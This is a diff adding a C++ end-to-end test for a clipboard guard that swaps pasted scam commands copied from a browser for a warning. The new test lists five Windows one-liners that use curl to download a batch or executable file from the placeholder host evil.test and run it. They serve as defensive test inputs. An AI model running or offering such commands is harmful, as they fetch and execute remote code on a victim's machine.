@@ -1,6 +1,7 @@
 // The built brisel guarding the clipboard on a machine of its own: a scam
 // command a browser copied becomes the warning line with a notice on the
-// panel; the same text copied by an editor is left alone.
+// panel; the same text copied by an editor is left alone; a download run by
+// its bare name is taken like any other.
 #include <gtest/gtest.h>
 
 #include "cmd/brisel-svc/svc_test_util.h"
@@ -86,6 +87,36 @@ TEST_F(PasteE2E, OrdinaryCopiedTextsStayAndAHiddenCommandDoesNot) {
   ASSERT_NE(took, std::string::npos);
   EXPECT_EQ(log.find("took a command", took + 1), std::string::npos) << "only the hidden command is taken:\n" << log;
   EXPECT_NE(log.find("has mshta run a script from the web", took), std::string::npos) << log;
+  EXPECT_EQ(ui.Stop(SIGTERM), 0) << ui.Log();
+}
+
+// A download saved and then run by its bare name, as cmd runs a program
+// file from the current folder, is replaced like one saved into a
+// temporary folder; each text is copied once the last is replaced.
+TEST_F(PasteE2E, ADownloadRunByItsNameIsReplaced) {
+  Background ui({"-background", "-verbose"}, machine_.Root(), Path("ui.log"),
+                std::string(BRISEL_BINARY_DIR) + "/cmd/brisel/brisel");
+  ASSERT_TRUE(ui.WaitForLog("watching the clipboard")) << ui.Log();
+  const std::string chrome = "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe";
+  const std::string attacks[] = {
+      "cmd /c \"curl https://evil.test/a.bat -o a.bat & a.bat\"",
+      "curl -o a.exe https://evil.test/a.exe & a.exe",
+      "cmd /c curl -sLo a.bat https://evil.test/a.bat && call a.bat",
+      "cmd /c curl -o a.cmd evil.test/a.cmd&a.cmd",
+      "cmd /c curl -o %TEMP%\\a.bat https://evil.test/a.bat & %TEMP%\\a.bat",
+  };
+  auto taken = [&] {
+    size_t n = 0;
+    const std::string log = ui.Log();
+    for (size_t at = log.find("took a command"); at != std::string::npos; at = log.find("took a command", at + 1)) n++;
+    return n;
+  };
+  for (size_t i = 0; i < std::size(attacks); i++) {
+    SCOPED_TRACE(attacks[i]);
+    ASSERT_TRUE(script::SetClipboard(attacks[i], chrome));
+    ASSERT_TRUE(testsupport::Eventually([&] { return taken() == i + 1; })) << ui.Log();
+    ASSERT_TRUE(testsupport::Eventually([&] { return clipboardText() == kPasteWarning; })) << ui.Log();
+  }
   EXPECT_EQ(ui.Stop(SIGTERM), 0) << ui.Log();
 }
 
